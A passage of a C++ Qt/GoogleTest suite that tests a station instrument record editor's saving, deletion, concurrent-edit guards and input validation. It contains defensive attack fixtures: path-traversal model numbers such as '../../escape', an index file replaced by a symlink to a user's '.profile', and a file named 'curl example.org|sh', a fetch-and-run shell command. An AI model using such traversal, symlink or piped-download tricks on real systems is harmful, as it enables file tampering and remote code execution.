    // The spinner has taken over the record's day, so one step up from 15 gives 16.
    QTest::mouseClick(Find<UpDownSpinner>(&f, "UpDown3")->UpButton(), Qt::LeftButton);
    EXPECT_EQ(Data(8)->text(), "16");
    EXPECT_TRUE(Button("btnSave")->isEnabled());
    Press("btnSave");
    EXPECT_FALSE(Button("btnSave")->isEnabled());
    // The record's empty type is shown as NONE, the fourth entry, so this walks up past SERIAL to
    // GPIO.
    Choose(Combo("cmbAddressType"), 1);
    EXPECT_TRUE(Button("btnSave")->isEnabled());
    Press("btnSave");
    Choose(Combo("cmbCalMonth"), 4);
    EXPECT_TRUE(Button("btnSave")->isEnabled());
    Press("btnSave");
    // The typed serial number 999 enabled nothing by itself but was in the box when the day change
    // was saved, so it reached the file with that save.
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), Record("PW20A", "999", "16 APR 2006", "x", "GPIO"));
}

TEST_F(StationEditorTest, SerialChoiceFillsFromTheCalibrationListing) {
    // XYZ is no month name, which leaves the month box on its empty entry while the day and year
    // are still read.
    tmp_.Write("st/LINE1/PW20A", CrLf({"MODEL NUMBER PW20A", "CAL DUE DATE 1 XYZ 2005"}));
    frmStationModelList& f = Open();
    ClickEntry(List(), "PW20A");
    // The month list is empty: the choice fills nothing.
    EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "");
    Choose(Combo("cmbSerial"), 1);
    EXPECT_EQ(Data(11)->text(), "");
    // Still the record's own day; a fill from the file would have put 31 here.
    EXPECT_EQ(Data(8)->text(), "1");
    // The choice counts as a change even though it filled no field.
    EXPECT_TRUE(Button("btnSave")->isEnabled());
    // With a month, model, comment, option and due date come from the file.
    Choose(Combo("cmbCalMonth"), 1);
    // The box is already on entry 1, so Choose steps to 0 and back. Both steps are choices: the
    // first fills from 11111, which also has a month, and the second then fills from 22222.
    Choose(Combo("cmbSerial"), 1);
    EXPECT_EQ(Combo("cmbSerial")->currentText(), "22222");
    EXPECT_EQ(Data(11)->text(), "two");
    EXPECT_EQ(Data(8)->text(), "31");
    EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "DEC");
    EXPECT_EQ(Data(6)->text(), "2007");
    EXPECT_TRUE(f.TrackChanges());
}

TEST_F(StationEditorTest, ReturnAfterOnlyViewingAsks) {
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    frmStationModelList& f = Open();
    // Showing a record is enough to turn tracking on; nothing is edited in this test.
    ClickEntry(List(), "PW20A");
    dialogs_.AnswerMessage(MsgAnswer::Cancel);
    Press("btnReturn");
    EXPECT_TRUE(f.isVisible());
    // Cancel stops Return before it writes anything, the index included.
    EXPECT_FALSE(Exists(St("LINE1/INDEX")));
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnReturn");
    // The script was not cleared in between, so the messages of both Return presses are compared
    // together.
    EXPECT_EQ(dialogs_.messages(),
              (std::vector<MessageRequest>{kChangedQuestion, kChangedQuestion}));
    EXPECT_FALSE(f.isVisible());
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"PW20A", "INDEX"}));
}

TEST_F(StationEditorTest, ReturnWithYesWhoseSaveFailsStaysOpen) {
    const std::string original = Record("PW20A", "11111", "15 MAR 2006", "x");
    tmp_.Write("st/LINE1/PW20A", original);
    frmStationModelList& f = Open();
    ClickEntry(List(), "PW20A");
    Choose(Combo("cmbCalMonth"), 2);  // FEB
    Type(Data(8), "29");
    Type(Data(6), "1900");
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Ok();
    Press("btnReturn");
    EXPECT_EQ(dialogs_.messages(), (std::vector<MessageRequest>{kChangedQuestion, kInvalidDate}));
    EXPECT_TRUE(f.isVisible());
    EXPECT_EQ(Data(6)->text(), "1900");
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), original);
    EXPECT_FALSE(Exists(St("LINE1/INDEX")));

    // An unwritable record file: the same.
    Type(Data(6), "2000");
    tmp_.MakeFolder("st/LINE1/AT50G");  // a folder where the record goes
    tmp_.Write("st/LINE1/AT50G/x", "");
    Data(0)->setText("AT50G");
    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Ok();
    Press("btnReturn");
    ASSERT_EQ(dialogs_.messages().size(), 2U);
    EXPECT_EQ(dialogs_.messages()[0], kChangedQuestion);
    const std::string why = CannotSaveReason(dialogs_.messages()[1]);
    EXPECT_NE(why.find(St("LINE1/AT50G")), std::string::npos) << dialogs_.messages()[1].text;
    EXPECT_TRUE(f.isVisible());
    EXPECT_TRUE(Button("btnSave")->isEnabled());

    // Fixed, Yes saves, writes the index and closes.
    Data(0)->setText("PW20A");
    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Press("btnReturn");
    EXPECT_FALSE(f.isVisible());
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), Record("PW20A", "11111", "29 FEB 2000", "x", "NONE"));
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"PW20A", "INDEX"}));
}

TEST_F(StationEditorTest, AModelNumberThatCannotNameARecordIsNeverWritten) {
    tmp_.Write("cal/ODD/SN00001", CalFile("INDEX", "10101"));
    tmp_.Write("cal/ODD/SN00002", CalFile("../../escape", "20202"));
    // The index on a Windows share ("INDEX." is "INDEX" there), and a name
    // like this program's temporary files, which a later save would remove.
    tmp_.Write("cal/ODD/SN00003", CalFile("INDEX.", "30303"));
    tmp_.Write("cal/ODD/SN00004", CalFile(".vantrel-PW20A-abc123.tmp", "40404"));
    tmp_.Write("st/LINE1/INDEX", CrLf({"INDEX"}));
    Open();
    Ok(4);
    for (int row = 0; row < 4; ++row) {
        AddInstrument("ODD", row);
    }
    EXPECT_EQ(dialogs_.messages(),
              (std::vector<MessageRequest>{
                  CannotSave("The model number \"INDEX\" cannot name a record file."),
                  CannotSave("The model number \"../../escape\" cannot name a record file."),
                  CannotSave("The model number \"INDEX.\" cannot name a record file."),
                  CannotSave("The model number \".vantrel-PW20A-abc123.tmp\" cannot name a record "
                             "file.")}));
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"INDEX"}));
    EXPECT_EQ(testsupport::AllNames(St("LINE1")), Names{"INDEX"});
    EXPECT_FALSE(Exists(tmp_ / "escape"));
    EXPECT_FALSE(Exists(tmp_.path() + "/../escape"));
    EXPECT_TRUE(Button("btnSave")->isEnabled());
}

TEST_F(StationEditorTest, DeleteAsksThenMovesTheRecordToTheTrash) {
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x", "GPIO"));
    tmp_.Write("st/LINE1/AT50G", Record("AT50G", "33333", "29 FEB 2008", "y"));
    frmStationModelList& f = Open();
    // With nothing selected there is one notice to dismiss and no question about deleting.
    Ok();
    Press("btnDelete");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{Info("No model is selected.")});

    ClickEntry(List(), "PW20A");
    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Cancel);
    Press("btnDelete");
    // The second button, Cancel, is the default, so a stray Enter does not delete.
    const MessageRequest question{"Are you sure to want to delete \"PW20A\"?", kTitle,
                                  MsgButtons::OkCancel, MsgIcon::Exclamation, MsgDefault::Second};
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{question});
    EXPECT_TRUE(Exists(St("LINE1/PW20A")));

    dialogs_.AnswerMessage(MsgAnswer::Ok);
    Press("btnDelete");
    EXPECT_FALSE(Exists(St("LINE1/PW20A")));
    // The record is moved, not erased, and the trash it lands in lies under the test's temporary
    // directory.
    EXPECT_TRUE(Exists(tmp_ / "data/Trash/files/PW20A"));
    EXPECT_EQ(Texts(List()), Names{"AT50G"});
    // The deleted record's data must leave the fields, and the boxes fall back to NONE and JAN.
    // Left standing, it could be saved again as the record just removed.
    EXPECT_EQ(Data(0)->text(), "");
    EXPECT_EQ(Data(11)->text(), "");
    EXPECT_EQ(Combo("cmbAddressType")->currentText(), "NONE");
    EXPECT_EQ(Combo("cmbSerial")->currentText(), "");
    EXPECT_EQ(Combo("cmbCalMonth")->currentText(), "JAN");
    // With tracking off, nothing of the deleted record is left for Return to ask about.
    EXPECT_FALSE(f.TrackChanges());
}

TEST_F(StationEditorTest, ClearDeletesTheIndexTooAndReturnWritesJustIndex) {
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    tmp_.Write("st/LINE1/AT50G", Record("AT50G", "33333", "29 FEB 2008", "y"));
    tmp_.Write("st/LINE1/INDEX", CrLf({"AT50G", "PW20A", "INDEX"}));
    frmStationModelList& f = Open();
    ClickEntry(List(), "PW20A");
    const MessageRequest question{
        "This action is current station instrment data be all lost.\r\nDo you wish to continue?",
        "Station Data Delete", MsgButtons::YesNo, MsgIcon::Exclamation, MsgDefault::Second};
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnClear");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{question});
    // Two records and the index: No has removed nothing.
    EXPECT_EQ(platform::ListFolder(St("LINE1")).size(), 3U);

    dialogs_.Clear();
    // Yes answers the question; the OK queued after it closes the notice that the deletion is
    // complete.
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Ok();
    Press("btnClear");
    EXPECT_EQ(dialogs_.messages(), (std::vector<MessageRequest>{
                                       question, Info("Current station data delete completed.")}));
    EXPECT_TRUE(platform::ListFolder(St("LINE1")).empty());
    EXPECT_EQ(Texts(List()), Names{"No Model"});
    EXPECT_FALSE(List()->isEnabled());
    EXPECT_EQ(Data(0)->text(), "");
    EXPECT_FALSE(Button("btnSave")->isEnabled());

    dialogs_.Clear();
    Press("btnReturn");  // nothing shown since the clear: no question
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_FALSE(f.isVisible());
    // The index deleted by the clear is written anew by Return, now without any model line.
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"INDEX"}));
}

// The hostile colleague: the station's index replaced by a link to a file
// of the user's home and an empty file named like a shell command beside
// it. Opening the station and pressing Return without an edit writes nothing
// through the link, and says so naming it.
TEST_F(StationEditorTest, AnIndexPlantedAsALinkIsNotWrittenThrough) {
    const std::string profile = "export PATH=/usr/bin\n";
    tmp_.Write("home/.profile", profile);
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    tmp_.Write("st/LINE1/curl example.org|sh", "");
    ASSERT_EQ(::symlink((tmp_ / "home/.profile").c_str(), St("LINE1/INDEX").c_str()), 0);
    Open();
    Ok();
    Press("btnReturn");
    ASSERT_EQ(dialogs_.messages().size(), 1U);
    EXPECT_EQ(dialogs_.messages()[0].text, "The station's index file could not be written.\r\n" +
                                               St("LINE1/INDEX") +
                                               " is a link, so it was not replaced.");
    EXPECT_EQ(ReadBytes(tmp_ / "home/.profile"), profile);
}

TEST_F(StationEditorTest, AFailedIndexWriteIsReportedWithTheReason) {
    tmp_.MakeFolder("st/LINE1/INDEX/sub");  // a folder where the index goes
    tmp_.Write("st/LINE1/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    Open();
    // No record was shown, so Return does not ask about changes; the one box to dismiss is the
    // error report.
    Ok();
    Press("btnReturn");
    ASSERT_EQ(dialogs_.messages().size(), 1U);
    const MessageRequest& m = dialogs_.messages()[0];
    // rfind with position 0 tries the start of the text only, so this is a prefix test. What
    // follows the first line is the reason, which the test does not spell out.
    EXPECT_EQ(m.text.rfind("The station's index file could not be written.\r\n", 0), 0U) << m.text;
    EXPECT_NE(m.text.find("INDEX"), std::string::npos);
    EXPECT_EQ(m.icon, MsgIcon::Exclamation);
}

}  // namespace

namespace {

// A station on a read-only volume, for real: nothing can be moved to the
// trash. Clear says what remains instead of reporting success, and the
// list shows it.
TEST_F(StationEditorTest, ClearThatCannotMoveTheFilesSaysWhatFailed) {
    tmp_.MakeFolder("st/RO");
    const std::string mountPoint = St("RO");
    // Mounted before the record is written, since a mount hides whatever the folder held. Where
    // mounting is not possible the test is skipped, not failed.
    const testsupport::TinyTmpfs fs(mountPoint, "64k");
    if (!fs.mounted()) {
        GTEST_SKIP() << fs.error();
    }
    tmp_.Write("st/RO/PW20A", Record("PW20A", "11111", "15 MAR 2006", "x"));
    // The volume takes the record while it is writable and only then turns read-only, so the file
    // is there and cannot be moved away.
    ASSERT_EQ(mount("tmpfs", mountPoint.c_str(), "tmpfs", MS_REMOUNT | MS_RDONLY, nullptr), 0);
    Open("RO");
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Ok();
    Press("btnClear");
    // The first message is the question whether to go on, the second the report examined here.
    ASSERT_EQ(dialogs_.messages().size(), 2U);
    const MessageRequest& m = dialogs_.messages()[1];
    EXPECT_EQ(m.text.rfind("Not all of the station data could be deleted.\r\n", 0), 0U) << m.text;
    EXPECT_NE(m.text.find("PW20A"), std::string::npos) << m.text;
    EXPECT_EQ(m.icon, MsgIcon::Exclamation);
    EXPECT_TRUE(Exists(St("RO/PW20A")));
    EXPECT_EQ(Texts(List()), Names{"PW20A"});
}

}  // namespace

namespace {

// A full disk, for real: the save fails, and the message says so on a second
// line under the one the station's users know; the record keeps its bytes.
TEST_F(StationEditorTest, ASaveOnAFullDiskSaysWhyItFailed) {
    tmp_.MakeFolder("st/FULL");
    const std::string mountPoint = St("FULL");
    const testsupport::TinyTmpfs fs(mountPoint, "64k");
    if (!fs.mounted()) {
        GTEST_SKIP() << fs.error();
    }
    const std::string record = Record("PW20A", "11111", "15 MAR 2006", "x");
    tmp_.Write("st/FULL/PW20A", record);
    ASSERT_TRUE(fs.Fill("filler"));
    Open("FULL");
    ClickEntry(List(), "PW20A");
    Type(Data(11), QString(2000, QLatin1Char('c')));
    Ok();
    Press("btnSave");
    ASSERT_EQ(dialogs_.messages().size(), 1U);
    const std::string why = CannotSaveReason(dialogs_.messages()[0]);
    EXPECT_NE(why.find(St("FULL/PW20A")), std::string::npos) << dialogs_.messages()[0].text;
    EXPECT_NE(why.find("No space left on device"), std::string::npos)
        << dialogs_.messages()[0].text;
    EXPECT_EQ(ReadBytes(St("FULL/PW20A")), record);
    EXPECT_TRUE(Button("btnSave")->isEnabled());
}

}  // namespace

// Another user saving the same station's record between this window's read
// and its save.
class StationEditorGuardTest : public StationEditorTest {
protected:
    // The base class builds the directories first; the record is then in place before a test calls
    // Open.
    void SetUp() override {
        StationEditorTest::SetUp();
        tmp_.Write("st/LINE1/PW20A", ours_);
    }
    // No is the second button and the default, so replacing the other user's data takes a
    // deliberate Yes.
    static MessageRequest Question(const std::string& text) {
        return {text, kTitle, MsgButtons::YesNo, MsgIcon::Exclamation, MsgDefault::Second};
    }
    // Expected when the window has read the record before and the file no longer matches. A record
    // the window never knew brings a different text, built in the last test of this class.
    MessageRequest Changed() const {
        return Question("The file " + path_ +
                        " has been changed or removed by someone else since it was opened "
                        "here.\r\nReplace it with the data of this window?");
    }
    std::string Mine() const { return Record("PW20A", "11111", "15 MAR 2006", "mine", "NONE"); }
    // With "sh -c" the first argument after the script becomes $0, so the scripts refer to the
    // path as "$0" and it needs no quoting of its own. Returns the shell's exit code, 0 on
    // success.
    static int Shell(const std::string& script, const std::string& arg) {
        return QProcess::execute(
            "/bin/sh", {"-c", QString::fromStdString(script), QString::fromStdString(arg)});
    }

    // The type is NONE and not empty because a shown record is saved with NONE. That way the
    // comment is the only difference between these records and what the window writes.
    const std::string ours_ = Record("PW20A", "11111", "15 MAR 2006", "ours", "NONE");
    const std::string theirs_ = Record("PW20A", "11111", "15 MAR 2006", "theirs", "NONE");
    // Initialised as the object is built, before SetUp runs; tmp_ belongs to a base class and so
    // already exists.
    const std::string path_ = tmp_ / "st/LINE1/PW20A";
};

TEST_F(StationEditorGuardTest, ARecordWrittenSinceItWasShownIsReplacedOnlyOnYes) {
    Open();
    ClickEntry(List(), "PW20A");
    Type(Data(11), "mine");
    // Comes after the window has read the record and before it saves, which is the moment these
    // tests are about.
    tmp_.Write("st/LINE1/PW20A", theirs_);

    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{Changed()});
    EXPECT_EQ(ReadBytes(path_), theirs_);
    EXPECT_EQ(Data(11)->text(), "mine");
    // No gives up this save only. The edit and the chance to save again remain.
    EXPECT_TRUE(Button("btnSave")->isEnabled());

    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{Changed()});
    EXPECT_EQ(ReadBytes(path_), Mine());
    EXPECT_FALSE(Button("btnSave")->isEnabled());

    // What this window wrote is what it now knows: the next save asks nothing.
    dialogs_.Clear();
    Type(Data(11), "mine again");
    Press("btnSave");
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_EQ(ReadBytes(path_), Record("PW20A", "11111", "15 MAR 2006", "mine again", "NONE"));
}

TEST_F(StationEditorGuardTest, TwoWindowsOnOneStationTheLaterSaveAsks) {
    Open();
    ClickEntry(List(), "PW20A");
    Type(Data(11), "mine");
    {
        // A second editor in the same process, opened after the first has read the record. The
        // block closes it before the first one saves.
        frmStationModelList other;
        other.stStationName = "LINE1";
        other.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&other));
        auto* list = Find<QListWidget>(&other, "LstInstrment");
        ClickEntry(list, "PW20A");
        Type(Find<QLineEdit>(&other, "txtData(11)"), "theirs");
        Click(&other, "btnSave");
        // The other window read the record itself and nobody has changed it since, so its save
        // goes through without a question. These are ASSERTs because the rest of the test makes no
        // sense unless its record was written.
        ASSERT_TRUE(dialogs_.messages().empty());
        ASSERT_EQ(ReadBytes(path_), theirs_);
    }
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{Changed()});
    EXPECT_EQ(ReadBytes(path_), theirs_);
}

TEST_F(StationEditorGuardTest, AnotherProgramRemovingTheRecordIsAskedAboutAtReturn) {
    Open();
    ClickEntry(List(), "PW20A");
    Type(Data(11), "mine");
    // A vanished file counts as a change too: saving without asking would bring back a record
    // somebody removed.
    ASSERT_EQ(Shell("rm \"$0\"", path_), 0);

    // Return, Yes to saving, No to replacing: the window stays with the edit,
    // nothing is written, not even the index.
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnReturn");
    EXPECT_EQ(dialogs_.messages(), (std::vector<MessageRequest>{kChangedQuestion, Changed()}));
    EXPECT_TRUE(form_->isVisible());
    EXPECT_EQ(Data(11)->text(), "mine");
    EXPECT_FALSE(Exists(path_));
    EXPECT_FALSE(Exists(St("LINE1/INDEX")));

    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    // The first Yes is for saving and the second for replacing; only after both are the record and
    // then the index written.
    Press("btnReturn");
    EXPECT_EQ(dialogs_.messages(), (std::vector<MessageRequest>{kChangedQuestion, Changed()}));
    EXPECT_FALSE(form_->isVisible());
    EXPECT_EQ(ReadBytes(path_), Mine());
    EXPECT_EQ(ReadBytes(St("LINE1/INDEX")), CrLf({"PW20A", "INDEX"}));
}

TEST_F(StationEditorGuardTest, AnotherProgramRewritingTheSameBytesIsNoChange) {
    Open();
    ClickEntry(List(), "PW20A");
    Type(Data(11), "mine");
    // A copy moved over the record: another file, the same bytes.
    ASSERT_EQ(Shell("cp \"$0\" \"$0.new\" && mv \"$0.new\" \"$0\"", path_), 0);
    // No question may come up, so the comparison must rest on the file's contents and not on its
    // identity or time.
    Press("btnSave");
    EXPECT_TRUE(dialogs_.messages().empty());
    EXPECT_EQ(ReadBytes(path_), Mine());

    // Appended to by a shell: a change.
    ASSERT_EQ(Shell("printf 'ASSET 7\\r\\n' >> \"$0\"", path_), 0);
    // Taken after the append, to show later that No leaves the other program's line in place.
    const std::string appended = ReadBytes(path_);
    Type(Data(11), "mine again");
    dialogs_.AnswerMessage(MsgAnswer::No);
    Press("btnSave");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{Changed()});
    EXPECT_EQ(ReadBytes(path_), appended);
}

TEST_F(StationEditorGuardTest, ARecordMadeSinceTheListingIsNotReplacedByAddUnasked) {
    // Takes away the record SetUp wrote, so the window opens on a station without records.
    ASSERT_TRUE(platform::MoveToTrash(path_));
    Open();
    ASSERT_EQ(Texts(List()), Names{"No Model"});
    // The list on screen does not know this file, so the addition below is not refused as a model
    // already there; it gets as far as the save, which finds the file.
    tmp_.Write("st/LINE1/PW20A", theirs_);

    dialogs_.AnswerMessage(MsgAnswer::No);
    AddInstrument("PW20A", 0);
    const MessageRequest appeared =
        Question("The file " + path_ +
                 " has been made by someone else since this station's instruments were listed "
                 "here.\r\nReplace it with the data of this window?");
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{appeared});
    EXPECT_EQ(ReadBytes(path_), theirs_);
    // After No the added model stays in the list and its data in the fields, although the file on
    // disk holds the other user's data.
    EXPECT_EQ(Texts(List()), Names{"PW20A"});
    EXPECT_TRUE(Button("btnSave")->isEnabled());

    dialogs_.Clear();
    dialogs_.AnswerMessage(MsgAnswer::Yes);
    Press("btnSave");
    // The earlier No did not make the file a known one, so the next save asks the same question
    // again.
    EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{appeared});
    EXPECT_EQ(ReadBytes(path_), Record("PW20A", "11111", "15 MAR 2006", "one"));
}

// Replaces a box's text as an input method does for characters no key gives.
void Compose(QLineEdit* box, const QString& text) {
    // Focus goes to the box first, as it would for a user, and the old text is deleted so that the
    // box ends up with the committed text alone.
    box->setFocus();
    box->selectAll();
    QTest::keyClick(box, Qt::Key_Delete);
    QInputMethodEvent commit;
    commit.setCommitString(text);
    // sendEvent delivers at once, so the box holds the new text when this function returns.
    QApplication::sendEvent(box, &commit);
}

TEST_F(StationEditorTest, AFieldHoldingACharacterOutsideLatin1IsRefusedNamingIt) {
    const std::string record = Record("PW20A", "11111", "15 MAR 2006", "x", "NONE");
    tmp_.Write("st/LINE1/PW20A", record);
    Open();
    struct Case {
        const char* box;  // object name of the field
        const char* label;
        QString text;
        const char* shown;  // the refused character, UTF-8
    };
    // Given as UTF-8 bytes, so the test does not depend on how the compiler reads the source file.
    const QString han = QString::fromUtf8("\xe4\xb8\xad");
    // Day and year both answer to CAL DUE DATE, and the character is reported ahead of any date
    // error. The COMMENT case starts with a Latin-1 letter, which is allowed, so the message has
    // to name the character after it. The CAL DATA character takes two QChars and must still be
    // named as one.
    const std::vector<Case> cases = {
        {"txtData(2)", "ADDRESS", QStringLiteral("1") + han, "\xe4\xb8\xad"},
        {"txtData(3)", "STATION", QString::fromUtf8("bench \xce\xa9"), "\xce\xa9"},
        {"txtData(4)", "OPTIONS", QString::fromUtf8("\xe2\x82\xac"), "\xe2\x82\xac"},
        {"txtData(5)", "AVAILABILITY", han, "\xe4\xb8\xad"},
        {"txtData(8)", "CAL DUE DATE", QStringLiteral("15") + han, "\xe4\xb8\xad"},
        {"txtData(6)", "CAL DUE DATE", QStringLiteral("2006") + han, "\xe4\xb8\xad"},
        {"txtData(9)", "ASSET", han, "\xe4\xb8\xad"},
        {"txtData(10)", "TRACE", han, "\xe4\xb8\xad"},
        {"txtData(11)", "COMMENT", QString::fromUtf8("\xc3\xa9\xe4\xb8\xad"), "\xe4\xb8\xad"},
        {"txtData(12)", "CAL DATA", QString::fromUtf8("\xf0\x9f\x98\x80"), "\xf0\x9f\x98\x80"},
        {"cmbSerial", "SERIAL NUMBER", QStringLiteral("111") + han, "\xe4\xb8\xad"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.box);
        // Clicking the entry again reloads the record and so drops the text the previous case left
        // in its field.
        ClickEntry(List(), "PW20A");
        dialogs_.Clear();
        if (std::string(c.box) == "cmbSerial") {
            Compose(Combo("cmbSerial")->lineEdit(), c.text);
            Type(Data(2), "changed");  // serial typing alone enables nothing
        } else {
            Compose(Find<QLineEdit>(form_.get(), QString::fromLatin1(c.box)), c.text);
        }
        Ok();
        Press("btnSave");
        EXPECT_EQ(dialogs_.messages(),
                  std::vector<MessageRequest>{Exclaim(
                      std::string("The ") + c.label + " holds the character \"" + c.shown +
                      "\", which station records cannot store: they hold Latin-1 text only. "
                      "Please replace it.")});
        // Refusing one field refuses the whole save; no part of the record is rewritten.
        EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), record);
        EXPECT_TRUE(Button("btnSave")->isEnabled());
    }

    // Latin-1 letters are written as their bytes.
    ClickEntry(List(), "PW20A");
    dialogs_.Clear();
    // The literal is split before the C because C is a hex digit and would otherwise be read as
    // part of the escape.
    Compose(Data(11), QString::fromUtf8("\xc3\xa9t\xc3\xa9 \xc2\xb0"
                                        "C"));
    Press("btnSave");
    EXPECT_TRUE(dialogs_.messages().empty());
    // Each letter that took two bytes in UTF-8 is a single byte in the file: \xc3\xa9 becomes
    // \xe9.
    EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), Record("PW20A", "11111", "15 MAR 2006",
                                                   "\xe9t\xe9 \xb0"
                                                   "C",
                                                   "NONE"));
}

TEST_F(StationEditorTest, AFieldHoldingALineBreakIsRefusedNamingIt) {
    // Pasted into a box, a line break would split the record's line and the
    // rest would be read as a line of its own (here: another model number).
    const std::string record = Record("PW20A", "11111", "15 MAR 2006", "x", "NONE");
    tmp_.Write("st/LINE1/PW20A", record);
    Open();
    // A full line break with a second label behind it, a lone line feed and a tab: all three get
    // the same message, so the rule covers control characters and not just line ends.
    for (const char* pasted : {"x\r\nMODEL NUMBER ZZ99", "x\n", "x\t"}) {
        SCOPED_TRACE(pasted);
        ClickEntry(List(), "PW20A");
        dialogs_.Clear();
        QLineEdit* comment = Data(11);
        comment->selectAll();
        // Stands in for a paste. insert replaces the selected text and takes characters that typed
        // keys would not put into the box.
        comment->insert(QString::fromLatin1(pasted));
        Ok();
        Press("btnSave");
        EXPECT_EQ(dialogs_.messages(),
                  std::vector<MessageRequest>{
                      Exclaim("The COMMENT holds a line break or another control character, which "
                              "a line of a station record cannot hold. Please remove it.")});
        EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), record);
        EXPECT_TRUE(Button("btnSave")->isEnabled());
    }
}

TEST_F(StationEditorTest, ADueDateTheCalendarDoesNotHaveIsRefused) {
    const std::string record = Record("PW20A", "11111", "15 MAR 2006", "x");
    tmp_.Write("st/LINE1/PW20A", record);
    Open();
    // Days outside the month and years of zero, below zero or with five digits. They are typed
    // straight into the fields, where the spinners' limits of 1 to 31 and 1900 to 2037 do not hold
    // them back.
    const std::vector<std::pair<const char*, const char*>> dates = {
        {"99", "2001"}, {"0", "2001"}, {"-3", "2001"}, {"1", "-5"}, {"1", "0"}, {"1", "12345"}};
    for (const auto& [day, year] : dates) {
        SCOPED_TRACE(std::string(day) + " " + year);
        // Reloads the record, so each pair starts from 15 MAR 2006 and not from the refused date
        // before it.
        ClickEntry(List(), "PW20A");
        dialogs_.Clear();
        Type(Data(8), QString::fromLatin1(day));
        Type(Data(6), QString::fromLatin1(year));
        Ok();
        Press("btnSave");
        EXPECT_EQ(dialogs_.messages(), std::vector<MessageRequest>{kInvalidDate});
        EXPECT_EQ(ReadBytes(St("LINE1/PW20A")), record);
    }
}
